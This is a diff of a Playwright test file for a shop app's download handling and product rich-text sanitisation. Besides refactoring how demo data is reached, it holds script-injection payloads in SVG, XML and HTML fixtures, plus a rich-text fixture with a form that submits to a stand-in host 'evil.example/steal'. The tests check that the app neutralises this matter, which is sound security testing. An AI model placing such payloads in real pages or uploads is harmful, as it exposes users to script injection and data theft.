@@ -1,6 +1,6 @@
 import type { Page } from 'playwright-core'
 import { describe, expect, test } from 'vitest'
-import { demoOf, productById } from '../../server/demo'
+import { productById } from '../../server/data/demo'
 import { openMine, signInOnScreen } from './signedIn'
 import { DEMO_OWNER, stored, useStandIn } from './support'
 
@@ -67,7 +67,7 @@ describe('downloads', () => {
     ['an SVG picture with a script', '/Content/upload/inquiryfile/offer.svg', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg"><script>${PWN}</script></svg>`],
     ['an XML file', '/Content/upload/inquiryfile/offer.xml', 'application/xml', `<x xmlns:h="http://www.w3.org/1999/xhtml"><h:script>${PWN}</h:script></x>`],
   ])('%s on the shop server is saved as a file, never shown as a page', async (_name, path, type, body) => {
-    demoOf(s.ctx).files.set(path, { type, data: Buffer.from(body) })
+    s.app.demo.files.set(path, { type, data: Buffer.from(body) })
     const { page, context } = await s.phone()
     const popups: string[] = []
     context.on('page', (p) => popups.push(p.url()))
@@ -82,7 +82,7 @@ describe('downloads', () => {
 
   test('a PDF on the shop server is saved, then shown as a PDF', async () => {
     const path = '/Content/upload/inquiryfile/offer.pdf'
-    demoOf(s.ctx).files.set(path, { type: 'text/html', data: Buffer.from(`<script>${PWN}</script>`) })
+    s.app.demo.files.set(path, { type: 'text/html', data: Buffer.from(`<script>${PWN}</script>`) })
     const { page, context } = await s.phone()
     const saved = page.waitForEvent('download')
     const popup = context.waitForEvent('page')
@@ -98,7 +98,7 @@ describe('downloads', () => {
 
 describe('the product rich text', () => {
   test('a form, a link elsewhere and a frame never take the window away; a link on the shop server opens in the web-page screen', async () => {
-    productById(demoOf(s.ctx), 101)!.Remark =
+    productById(s.app.demo, 101)!.Remark =
       '<p>参数</p><form action="https://evil.example/steal" method="get"><input name="q" value="x"><button data-x="send">提交订单</button></form>' +
       '<p><a href="https://evil.example/">官方网站</a></p><iframe src="https://evil.example/frame"></iframe>' +
       '<p><a href="/Content/upload/inquiryfile/spec.jpg">规格书</a></p>'
